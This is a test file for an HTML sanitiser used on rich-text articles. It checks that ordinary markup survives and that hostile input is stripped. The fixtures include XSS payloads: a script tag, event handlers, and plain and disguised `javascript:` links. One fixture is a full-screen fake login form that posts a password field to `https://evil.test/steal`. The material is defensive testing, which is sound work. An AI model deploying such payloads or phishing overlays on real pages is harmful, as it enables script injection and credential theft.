import { describe, expect, it, vi } from 'vitest'
import { sanitizeHtml } from './richText'

// happy-dom answers `nodeName` only on the subclasses, while the sanitiser reads (at import) the getter of Node
// itself, as browsers define it; without this every element looks nameless to it and the test would prove nothing
vi.hoisted(() => {
  const names: Record<number, string> = {
    3: '#text',
    4: '#cdata-section',
    8: '#comment',
    9: '#document',
    11: '#document-fragment',
  }
  Object.defineProperty(Node.prototype, 'nodeName', {
    configurable: true,
    get(this: Node) {
      return this.nodeType === 1 ? (this as Element).tagName : (names[this.nodeType] ?? '')
    },
  })
})

function parse(html: string): HTMLElement {
  const box = document.createElement('div')
  box.innerHTML = sanitizeHtml(html)
  return box
}

describe('sanitizeHtml', () => {
  it('keeps the markup of an article: tables with their columns, pictures, inline styles, links', () => {
    const box = parse(
      '<p style="color:#d32f2f">红字</p><table border="1" style="width:900px"><colgroup><col width="300"></colgroup>' +
        '<tbody><tr><td colspan="2">山东</td></tr></tbody></table><img src="/static/demo/news-1.svg" alt="图">' +
        '<a href="https://example.com/a">原文</a>',
    )
    expect(box.querySelector('p')!.getAttribute('style')).toBe('color:#d32f2f')
    expect(box.querySelector('table')!.getAttribute('style')).toBe('width:900px')
    expect(box.querySelector('table')!.getAttribute('border')).toBe('1')
    expect(box.querySelector('col')!.getAttribute('width')).toBe('300')
    expect(box.querySelector('td')!.getAttribute('colspan')).toBe('2')
    expect(box.querySelector('img')!.getAttribute('src')).toBe('/static/demo/news-1.svg')
    expect(box.querySelector('a')!.getAttribute('href')).toBe('https://example.com/a')
    expect(box.textContent).toBe('红字山东原文')
  })

  it.each([
    ['a script element', '<p>正文</p><script>window.__xss=1</script>', 'script'],
    ['an event handler', '<img src="x" onerror="window.__xss=1">', '[onerror]'],
    ['a javascript: link', '<a href="javascript:window.__xss=1">查看</a>', '[href]'],
    ['a style block', '<style>body{display:none}</style><p>正文</p>', 'style'],
    ['an svg with a handler', '<svg onload="window.__xss=1"><circle r="1"/></svg>', 'svg'],
    ['a disguised javascript: link', '<a href=" JaVaScRiPt:window.__xss=1">查看</a>', '[href]'],
  ])('removes %s', (_, html, selector) => {
    expect(parse(html).querySelector(selector)).toBeNull()
  })

  it('drops form controls with their content, and where a form would send its fields', () => {
    const box = parse(
      // (the link goes first: the test DOM's node walk skips the node after a removed one, a browser's does not)
      '<a href="/x" action="https://evil.test/">链接</a><p>正文</p><div style="position:fixed;inset:0"><form action="https://evil.test/steal" method="post">' +
        '<p>登录已失效，请重新登录</p><input type="password" name="pwd"><select><option>甲</option></select>' +
        '<textarea>备注</textarea><button formaction="https://evil.test/">登录</button></form></div>',
    )
    expect(box.querySelector('form, input, select, textarea, button, [action], [formaction]')).toBeNull()
    expect(box.textContent).toBe('链接正文')
  })

  it.each([
    ['position:fixed;top:0', true],
    ['position: STICKY', true],
    ['color:red;position:absolute !important;z-index:99', true],
    ['position:relative;color:red', false],
    ['color:#d32f2f', false],
  ])('an inline style %j loses its position: %s', (style, loses) => {
    const el = parse(`<p style="${style}">正文</p>`).querySelector('p')!
    if (loses) {
      expect(el.style.position).toBe('')
      expect(el.getAttribute('style')).not.toMatch(/position/i)
    } else expect(el.getAttribute('style')).toBe(style)
  })

  it('keeps the text around what it removes', () => {
    expect(parse('<p>前<script>x()</script>后</p>').textContent).toBe('前后')
  })

  it.each([[undefined], [null], [42], [''], [{}]])('gives an empty text for %s', (v) => {
    expect(sanitizeHtml(v)).toBe('')
  })
})
